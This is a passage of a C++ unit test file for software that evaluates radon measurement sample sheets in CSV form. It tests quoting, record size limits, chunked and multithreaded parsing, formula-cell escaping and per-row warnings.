        "sample,Error,water_volume_ml,air_volume_ml,correction,water_temperature_c,"
        "displayed_concentration_bq_m3, conversion_factor ,notes\n"
        "W1,alt,100,130,1,22,1000,9.999,n\n");
    EXPECT_EQ(results.results, std::string(Required) + ",notes," + Results +
                                   "\nW1,100,130,1,22,1000,n,1.541,1.541,,,,,,,\n");
}

// The water volume of 0 makes the row fail, yet its uncertainty of 1 is recorded. The correction's
// uncertainty is empty and therefore not listed.
TEST(SampleSheet, AnUncertaintyGivenInARowThatFailsStillCountsAsGiven) {
    const SheetResults results = Evaluated(
        std::string(Required) + ",u_water_volume_ml,u_correction\nW1,0,130,1,22,1000,1,\n");
    EXPECT_EQ(results.summary.failedRows, 1U);
    EXPECT_EQ(results.summary.uncertainInputs, std::vector<std::string>{"u_water_volume_ml"});
}

// Each cell is read as spreadsheets read it, whether it lies within one piece
// of the file or across several: doubled quotes, text after a closing quote,
// quotes inside an unquoted cell, line breaks in quotes (which count as lines).
TEST(SampleSheet, ReadsQuotedCellsAlikeWhereverThePiecesEnd) {
    const struct {
        const char* name;
        const char* cell;     // as the sheet writes it
        const char* carried;  // as the results write it
    } rows[] = {
        {"a doubled quote", "\"a\"\"b\"", "\"a\"\"b\""},
        {"a quote alone", "\"\"\"\"", "\"\"\"\""},
        {"text after the closing quote", "\"ab\"cd", "abcd"},
        {"a quote after the closing quote", "\"ab\"c\"d", "\"abc\"\"d\""},
        {"a quote inside an unquoted cell", "ab\"c", "\"ab\"\"c\""},
        {"nothing in quotes", "\"\"", ""},
        {"line breaks in quotes", "\"x\r\ny\"\"\ny\"z", "\"x\r\ny\"\"\nyz\""},
        {"a line break in plain quotes", "\"x\ny\"", "\"x\ny\""},
        {"quotes at both ends", "\"\"\"a\"\"\"", "\"\"\"a\"\"\""},
    };
    std::string sheet = std::string(Required) + ",notes\r\n";
    std::string expected = std::string(Required) + ",notes," + Results + "\r\n";
    // Every row but the first repeats the sample's name, and says so.
    std::string warning;
    for (const auto& row : rows) {
        sheet += std::string("W,100,130,1,22,1000,") + row.cell + "\r\n";
        expected += std::string("W,100,130,1,22,1000,") + row.carried + ",1.541,1.541,,,,,," +
                    warning + ",\r\n";
        warning = RepeatedSampleWarning("W");
    }
    sheet += "W,100,130,1,22,x,\"\n\"";  // no line break at the end
    expected +=
        "W,100,130,1,22,x,\"\n\",,,,,,,,,displayed_concentration_bq_m3: 'x' ist kein "
        "gültiger Gleitkommawert.\r\n";
    // Every size of piece: each cut falls somewhere in each cell.
    for (std::size_t piece = 1; piece <= sheet.size(); ++piece) {
        SheetOptions options;
        options.keepRows = true;
        std::string results;
        SheetEvaluator evaluator(options, NoConfigurations,
                                 [&](std::string_view bytes) { results += bytes; });
        for (std::size_t at = 0; at < sheet.size(); at += piece) {
            evaluator.Feed(std::string_view(sheet).substr(at, piece));
        }
        evaluator.Finish();
        EXPECT_EQ(results, expected) << "pieces of " << piece;
        ASSERT_EQ(evaluator.Rows().size(), std::size(rows) + 1);
        // The line-break rows take lines 8 to 10 and 11 to 12, each other
        // row one.
        EXPECT_EQ(evaluator.Rows().back().line, 14U) << "pieces of " << piece;
    }
}

// A record may take MaxRecordBytes, its line break included (the LF of a
// CR LF not), and no byte more, however it is quoted or cut into pieces.
TEST(CsvReader, ARecordMayTakeItsBoundAndNoMore) {
#ifdef __EMSCRIPTEN__
    GTEST_SKIP() << "the WebAssembly tests' 16 MiB of memory hold no record of 64 MiB";
#endif
    // Each record is "a," and a cell of x's, in quotes or not, then its end.
    const struct {
        const char* name;
        // Chosen so that "a," + quotes + x's + line end meets the bound or passes it by one. With
        // LF, 2 + (MaxRecordBytes - 3) + 1 is the bound itself. With quotes, 2 + 2 +
        // (MaxRecordBytes - 4) + 1 is one more, so the quotes count although they are not part of
        // the cell.
        std::size_t xs;
        const char* quote;
        const char* end;
        // Whether the record is within the bound; if not, an error is expected instead of a cell.
        bool read;
    } rows[] = {
        {"to the bound with LF", MaxRecordBytes - 3, "", "\n", true},
        {"to the bound with CR LF", MaxRecordBytes - 3, "", "\r\n", true},
        {"to the bound at the end", MaxRecordBytes - 2, "", "", true},
        {"one byte beyond", MaxRecordBytes - 2, "", "\n", false},
        {"one byte beyond in quotes", MaxRecordBytes - 4, "\"", "\n", false},
    };
    // In pieces as a file is read, and whole, as a record within one piece
    // is read at once.
    for (const std::size_t piece : {std::size_t{1} << 20, std::string::npos}) {
        for (const auto& row : rows) {
            std::string sheet = std::string("h,i\na,") + row.quote;
            sheet.append(row.xs, 'x');
            sheet.append(row.quote).append(row.end);
            std::size_t cellBytes = 0;
            CsvReader reader([&](const CsvRecordRead& record) {
                if (record.line == 2) cellBytes = record.cells[1].size();
            });
            try {
                for (std::size_t at = 0; at < sheet.size(); at += piece) {
                    reader.Feed(std::string_view(sheet).substr(at, piece));
                }
                // Inside the try as well, because a record without a line end is complete only
                // here.
                reader.Finish();
                EXPECT_TRUE(row.read) << row.name << ", pieces of " << piece;
                EXPECT_EQ(cellBytes, row.xs) << row.name << ", pieces of " << piece;
            } catch (const ESheetError& error) {
                EXPECT_FALSE(row.read) << row.name << ", pieces of " << piece;
                EXPECT_STREQ(error.what(), "Datensatz länger als 64 MiB") << row.name;
                EXPECT_EQ(error.Line(), 2U) << row.name;
            }
        }
    }
}

// The reader's two routes through a record give the same results, rows and
// failures: the state machine for every record (as the tests flip it)
// against the one-pass reading of a record that lies whole in a piece, fed
// whole and in pieces small enough to cut every record.
TEST(CsvReader, BothRoutesGiveTheSameResults) {
    const auto configurations = [](const std::string& name) -> TConfigurationRecord {
        if (name == "a.wsa") return {100, 130, 1, "a"};
        throw EInOutError(FileNotFoundCode);
    };
    const std::string required = Required;
    const struct {
        const char* name;
        std::string sheet;
    } rows[] = {
        {"plain rows, LF", required + ",notes\nW1,100,130,1,22,1000,x\nW2,1,1,1,1,y,\n"},
        {"CR LF and CR alone", required + "\r\nW1,100,130,1,22,1000\rW2,100,130,1,22,5\r\n"},
        {"quoted cells", required + ",notes\n\"W1\",100,130,1,22,1000,\"a,\"\"b\"\"\nc\"\n"
                                    "W2,100,130,1,22,1000,\"x\"y\n"
                                    "W3,100,130,1,22,1000,\"x\ny\"\nW4,100,130,1,22,1000,\"z\"\n"},
        {"a quote left open", required + "\nW1,100,130,1,22,1000\nW2,\"100,130\n"},
        {"semicolons, a byte-order mark",
         "\xEF\xBB\xBFsample;water_volume_ml;air_volume_ml;correction;water_temperature_c;"
         "displayed_concentration_bq_m3\nW1;100,5;130;1;22;1000\n"},
        {"Windows-1252", required + ",notes\nW1,100,130,1,22,1000,K\xFC"
                                    "che\nW2,100,130,1,22,1000,\"K\xFC"
                                    "che\"\n"},
        {"too many cells, empty rows",
         required + "\n,,,,,\nW1,100,130,1,22,1000,1,2,3\n\nW2,100,130,1,22,1000\n"},
        {"a configuration and formulas",
         "sample,configuration,water_volume_ml,air_volume_ml,correction,water_temperature_c,"
         "displayed_concentration_bq_m3\n=W1,a.wsa,,,,22,1000\nW2,b.wsa,,,,22,1000\n"},
        {"no line break at the end", required + "\nW1,100,130,1,22,1000"},
    };
    const auto evaluate = [&](const std::string& sheet, CsvRoute route, std::size_t piece) {
        SheetOptions options;
        options.keepRows = true;
        options.csvRoute = route;
        std::string results;
        SheetEvaluator evaluator(options, configurations,
                                 [&](std::string_view bytes) { results += bytes; });
        try {
            for (std::size_t at = 0; at < sheet.size(); at += piece) {
                evaluator.Feed(std::string_view(sheet).substr(at, piece));
            }
            evaluator.Finish();
        } catch (const ESheetError& error) {
            return "line " + std::to_string(error.Line()) + ": " + error.what();
        }
        for (const SheetRow& row : evaluator.Rows()) {
            results += "|" + std::to_string(row.line) + " " + row.sample + " " + row.error;
        }
        return results;
    };
    for (const auto& row : rows) {
        const std::string expected = evaluate(row.sheet, CsvRoute::StateMachine, row.sheet.size());
        for (const std::size_t piece : {row.sheet.size(), std::size_t{1}, std::size_t{7}}) {
            EXPECT_EQ(evaluate(row.sheet, CsvRoute::WholeRecords, piece), expected)
                << row.name << ", pieces of " << piece;
            EXPECT_EQ(evaluate(row.sheet, CsvRoute::StateMachine, piece), expected)
                << row.name << ", pieces of " << piece << " (state machine)";
        }
    }
}

TEST(SampleSheet, CarriesACellOfAMillionCharacters) {
    // Far longer than one cell usually is, but well below the bound on a record; it has to arrive
    // uncut in front of the computed cells.
    const std::string huge = Repeated("Radon", 200000);
    const SheetResults results =
        Evaluated(std::string(Required) + ",notes\nW1,100,130,1,22,1000," + huge + "\n");
    EXPECT_NE(results.results.find(huge + ",1.541,1.541"), std::string::npos);
}

TEST(SampleSheet, KeepsRowsForAReportOnlyWhenAsked) {
    const std::string sheet = std::string(Required) + "\nW1,100,130,1,22,1000\nW2,1,1,1,1,x\n";
    EXPECT_TRUE(EvaluateSheet(sheet, {}, NoConfigurations).rows.empty());
    SheetOptions options;
    options.keepRows = true;
    const SheetResults results = EvaluateSheet(sheet, options, NoConfigurations);
    ASSERT_EQ(results.rows.size(), 2U);
    EXPECT_EQ(results.rows[0].sample, "W1");
    EXPECT_EQ(results.rows[0].waterConcentration, "1.541");
    EXPECT_EQ(results.rows[1].line, 3U);
    EXPECT_EQ(results.rows[1].error,
              "displayed_concentration_bq_m3: 'x' ist kein gültiger Gleitkommawert.");
}

// Every row reaches the per-row hook, those beyond a report's length too,
// while the report keeps only its length.
TEST(SampleSheet, HandsEveryRowToTheHookAndKeepsAReportsLength) {
    std::string sheet = std::string(Required) + "\n";
    // Runs up to and including MaxReportSamples, one row more than a report keeps. Row 3 is made
    // to fail, to show that failed rows reach the hook as well.
    for (std::size_t row = 0; row <= MaxReportSamples; ++row) {
        sheet += "W" + std::to_string(row) + (row == 3 ? ",1,1,1,1,x\n" : ",100,130,1,22,1000\n");
    }
    std::vector<std::string> seen;
    std::size_t failed = 0;
    SheetOptions options;
    options.keepRows = true;
    // Called for each row as it is evaluated; what it collects does not depend on how many rows
    // are kept for the report.
    options.eachRow = [&](const SheetRow& row) {
        seen.push_back(row.sample);
        if (!row.error.empty()) ++failed;
    };
    const SheetResults results = EvaluateSheet(sheet, options, NoConfigurations);
    ASSERT_EQ(seen.size(), MaxReportSamples + 1);
    EXPECT_EQ(seen.back(), "W" + std::to_string(MaxReportSamples));
    EXPECT_EQ(failed, 1U);
    EXPECT_EQ(results.rows.size(), MaxReportSamples);
}

// A row's carried cells are copied as the sheet wrote them where that is
// what the writer writes, and written afresh where it is not: on either
// route through the reader, the results are the writer's.
TEST(SampleSheet, CarriesACellAsWrittenOnlyWhereItReadsBackTheSame) {
    const struct {
        const char *written, *carried;
    } cells[] = {
        {"x", "x"},
        {"\"x\"", "x"},                // quoted for nothing
        {"\"a,b\"", "\"a,b\""},        // quoted for its comma
        {"\" a\"", "\" a\""},          // quoted for its space
        {"a\"b", "\"a\"\"b\""},        // a quote inside a cell not quoted
        {"\"=1+1\"", "'=1+1"},         // a formula
        {"-5", "-5"},                  // a number
        {"\"\"", ""},                  // empty, quoted
        {"\"a\r\nb\"", "\"a\r\nb\""},  // a line break
    };
    for (const auto& cell : cells) {
        for (const bool firstQuoted : {false, true}) {
            const std::string sheet = std::string(Required) + ",notes\n" +
                                      (firstQuoted ? "\"W1\"" : "W1") + ",100,130,1,22,1000," +
                                      cell.written + "\n";
            const std::string expected =
                std::string("W1,100,130,1,22,1000,") + cell.carried + ",1.541,1.541,,,,,,,\n";
            for (const CsvRoute route : {CsvRoute::WholeRecords, CsvRoute::StateMachine}) {
                SheetOptions options;
                options.csvRoute = route;
                const std::string results = EvaluateSheet(sheet, options, NoConfigurations).results;
                EXPECT_EQ(results.substr(results.find('\n') + 1), expected)
                    << cell.written << (firstQuoted ? ", first cell quoted" : "")
                    << (route == CsvRoute::StateMachine ? ", state machine" : "");
            }
        }
    }
}

TEST(CsvRecord, QuotesOnlyTheCellsThatNeedIt) {
    // The delimiter decides about "1,5": plain between semicolons, quoted between commas in the
    // second check. A leading space asks for quotes too, and an empty cell does not.
    EXPECT_EQ(CsvRecord({"a", "b;c", "say \"hi\"", "", " x", "1,5"}, ';', "\n"),
              "a;\"b;c\";\"say \"\"hi\"\"\";;\" x\";1,5\n");
    EXPECT_EQ(CsvRecord({"a\r\nb", "1,5"}, ',', "\r\n"), "\"a\r\nb\",\"1,5\"\r\n");
}

// A cell is looked at eight bytes at a time, the last eight overlapping the
// word before (one shorter as one word of its bytes, four and four or the
// first, middle and last): a byte that asks for quotes is seen wherever it
// stands, in a cell of any length, and one that does not ask leaves the
// cell as it is.
TEST(CsvRecord, SeesAQuotingByteAtEveryPlaceOfACell) {
    // Reaches from cells shorter than one word of eight bytes, over exact multiples at 8, 16 and
    // 24, to 25, where the overlapping last word repeats seven bytes already seen.
    for (std::size_t length = 1; length <= 25; ++length) {
        for (std::size_t at = 0; at < length; ++at) {
            for (const char byte : {',', '"', '\r', '\n', ';', '\xC3'}) {
                std::string cell(length, 'x');
                cell[at] = byte;
                // The semicolon is not the delimiter here, and C3, the first byte of letters such
                // as "ü" in UTF-8, has its top bit set. Neither may be mistaken for a byte that
                // asks for quotes.
                const bool quoted = byte != ';' && byte != '\xC3';
                std::string written = cell;
                // The inner quote is doubled before the outer ones are added, while the position
                // still refers to the bare cell.
                if (byte == '"') written.insert(at, 1, '"');
                if (quoted) written.insert(0, 1, '"').push_back('"');
                EXPECT_EQ(CsvRecord({cell, "y"}, ',', "\n"), written + ",y\n")
                    << "length " << length << ", at " << at << ", byte " << int{byte};
            }
        }
    }
}

}  // namespace
}  // namespace radon

namespace radon {
namespace {

// With jobs the rows are evaluated in pieces on threads of their own: the
// results, their encoding, the summary and a failure of the sheet are one
// job's. The sheets are long enough for several pieces, with what one piece
// cannot know alone: a Windows-1252 record after messages beyond ASCII that
// wait for it, blank rows, quoted line breaks, CR LF, a failing row of each
// kind, a configuration file, and a quote left open at the end.
// A column's texts recur from row to row, and a row reads a text it has
// read before as it did then: each row of a sheet gives what it gives as
// the only row of a sheet of its own, through texts that differ in one
// byte, texts too long to be remembered, slips and texts in their turn.
TEST(SampleSheet, ARowReadsAsItsOwnSheetWhateverTheRowsBeforeIt) {
    const std::string header = std::string(Required) + ",u_water_volume_ml,u_correction\n";
    const std::vector<const char*> volumes = {"100", "250",   "500",  "105", "1.5e2",
                                              "150", "100.0", "1050", "abc", " 250"};
    const std::vector<const char*> temperatures = {"11.0", "1.0", "10",  "11",
                                                   "11.5", "1e1", "-300"};
    const std::vector<const char*> uncertainties = {
        "5 %", "1", "2", "0.5", "1 %", "5%", "50 %", "-1", "1.25 %", "0,5", "123456.5 %"};
    std::string sheet = header;
    std::vector<std::string> records;
    for (std::size_t row = 0; row < 60; ++row) {
        const std::string record = "S" + std::to_string(row) + "," + volumes[row % volumes.size()] +
                                   ",130,1," + temperatures[row % temperatures.size()] + ",1000," +
                                   uncertainties[row % uncertainties.size()] + "," +
                                   uncertainties[(row * 3) % uncertainties.size()] + "\n";
        records.push_back(record);
        sheet += record;
    }
    const std::string results = Evaluated(sheet).results;
    const std::string resultsHeader = Evaluated(header).results;
    std::string alone = resultsHeader;
    for (const std::string& record : records) {
        alone += Evaluated(header + record).results.substr(resultsHeader.size());
    }
    EXPECT_EQ(results, alone);
}

TEST(SampleSheet, JobsGiveOneJobsResults) {
    const ConfigurationSource configurations = [](const std::string& name) {
        if (name == "c.wsa") return TConfigurationRecord{250, 640, 0.987, "Bubbler"};
        throw EInOutError(FileNotFoundCode);
    };
    const auto sheetOf = [](const std::string& lineEnd, std::size_t late) {
        std::string sheet =
            std::string(Required) + ",configuration,sampled_at,analysed_at,note" + lineEnd;
        const char* const rows[] = {
            "100,130,1,22,1000,,2026-03-01T08:00Z,2026-03-02T08:00Z,a",
            ",,,22,1000,c.wsa,,,b",
            "x,130,1,22,1000,,,,c",
            "100,130,1,22,1000,fehlt.wsa,,,d",
            ",,,,,,,,",
            "100,130,1,22,1000,,2026-03-02T08:00Z,2026-03-01T08:00Z,\"e\r\nf\"",
            "100,130,1,22,1000,,,,g,surplus",
            "100,130,1,999,1000,,,,=h",
        };
        for (std::size_t row = 0; row < 12000; ++row) {
            sheet += "W" + std::to_string(row) + "," + rows[row % std::size(rows)];
            if (row == late) sheet += "\xDF";  // "ß" in Windows-1252
            sheet += lineEnd;
        }
        return sheet;
    };
    // Made one at a time: the WebAssembly suite's memory is small.
    const struct {
        const char* name;
        const char* lineEnd;
        std::size_t late;  // the row with the Windows-1252 byte
        const char* end;
    } sheets[] = {
        {"Windows-1252 late", "\n", 9000, ""},
        {"CR LF, ASCII", "\r\n", 12000, ""},
        {"a quote left open", "\n", 12000, "W,\"100"},
    };
    for (const auto& made : sheets) {
        const struct {
            const char* name;
            std::string sheet;
        } sheet{made.name, sheetOf(made.lineEnd, made.late) + made.end};
        const auto evaluated = [&](unsigned jobs) {
            SheetOptions options;
            options.jobs = jobs;
            std::string results, failure;
            SheetEvaluator evaluator(options, configurations,
                                     [&](std::string_view bytes) { results += bytes; });
            try {
                for (std::size_t at = 0; at < sheet.sheet.size(); at += 100000) {
                    evaluator.Feed(std::string_view(sheet.sheet).substr(at, 100000));
                }
                evaluator.Finish();
            } catch (const ESheetError& error) {
                failure = error.what();
            }
            const SheetSummary& summary = evaluator.Summary();
            return std::make_tuple(results, failure, summary.rows, summary.failedRows,
                                   summary.configurationsUsed);
        };
        const auto one = evaluated(1);
        EXPECT_GT(std::get<2>(one), 2 * 4096U) << sheet.name;  // rows for three pieces
        for (const unsigned jobs : {2U, 4U}) {
            EXPECT_TRUE(evaluated(jobs) == one) << sheet.name << ", " << jobs << " jobs";
        }
    }
}

// With jobs the warnings are one job's too: the rows' own (each kind, several
// in a row, none in a failed row) and a sample name an earlier row has,
// found across the pieces (the names come round again after 5,000 rows, past
// the first piece of 4,096), in the `warnings` cell, quoted where the name
// holds the delimiter, and told in the sheet's order with their lines.
TEST(SampleSheet, JobsGiveOneJobsWarnings) {
    std::string sheet =
        "sample,water_volume_ml,air_volume_ml,correction,water_temperature_c,"
        "displayed_concentration_bq_m3,u_displayed_concentration_bq_m3,u_water_volume_ml,"
        "sampled_at,analysed_at,decision_threshold_bq_m3,detection_limit_bq_m3\n";
    const char* const rows[] = {
        "100,130,1,22,1000,10 %,1,2026-03-01T08:00Z,2026-03-06T08:00Z,50,100",  // long holding
        "5,130,1,22,1000,10 %,1,,,50,100",                                      // litres?
        "100,130,1,45,1000,10 %,1,,,50,100",                                    // warm
        "100,130,1,22,250,10 %,100,,,50,100",                                   // no y#
        "100,130,1,warm,1000,10 %,1,,,50,100",                                  // failed
        "100,130,1,22,1000,10 %,1,,,50,100",                                    // none
        "5,130,1,45,1000,10 %,1,2026-03-01T08:00Z,2026-03-06T08:00Z,50,100",    // several
    };
    for (std::size_t row = 0; row < 12000; ++row) {
        const std::size_t name = row % 5000;
        sheet += name % 700 == 3 ? "\"Q," + std::to_string(name) + "\""
                                 : (row % 2 == 0 ? " W" : "W") + std::to_string(name);
        sheet += std::string(",") + rows[row % std::size(rows)] + "\n";
        if (row % 1000 == 999) sheet += ",,,,,,,,,,,\n";  // blank: no name of its own
    }
    const auto evaluated = [&](unsigned jobs) {
        SheetOptions options;
        options.jobs = jobs;
        std::string results, told;
        options.eachWarning = [&](std::size_t line, const std::string& warning) {
            told += std::to_string(line) + ": " + warning + "\n";
        };
        SheetEvaluator evaluator(options, NoConfigurations,
                                 [&](std::string_view bytes) { results += bytes; });
        for (std::size_t at = 0; at < sheet.size(); at += 100000) {
            evaluator.Feed(std::string_view(sheet).substr(at, 100000));
        }
        evaluator.Finish();
        const SheetSummary& summary = evaluator.Summary();
        return std::make_tuple(results, told, summary.rows, summary.failedRows);
    };
    const auto one = evaluated(1);
    const std::string& told = std::get<1>(one);
    for (const std::string& warning :
         {std::string(LongHoldingWarning), std::string(SmallWaterVolumeWarning),
          std::string(WarmWaterWarning), std::string(NoDetectionLimitWarning),
          RepeatedSampleWarning("W4999"), RepeatedSampleWarning("Q,3")}) {
        EXPECT_NE(told.find(warning), std::string::npos) << warning;
    }
    // W0 again on row 5,001 (line 5,007 after five blank records), in its
    // place after its own warning.
    EXPECT_NE(told.find("5007: " + std::string(WarmWaterWarning) +
                        "\n5007: " + RepeatedSampleWarning("W0") + "\n"),
              std::string::npos);
    EXPECT_NE(std::get<0>(one).find(",\"" + RepeatedSampleWarning("Q,3") + "\","),
              std::string::npos);
    EXPECT_GT(std::get<3>(one), 0U);
    for (const unsigned jobs : {2U, 4U}) {
        const auto many = evaluated(jobs);
        EXPECT_TRUE(std::get<0>(many) == std::get<0>(one)) << jobs << " jobs";
        EXPECT_EQ(std::get<1>(many), told) << jobs << " jobs";
        EXPECT_EQ(std::get<2>(many), std::get<2>(one));
        EXPECT_EQ(std::get<3>(many), std::get<3>(one));
    }
}

}  // namespace
}  // namespace radon
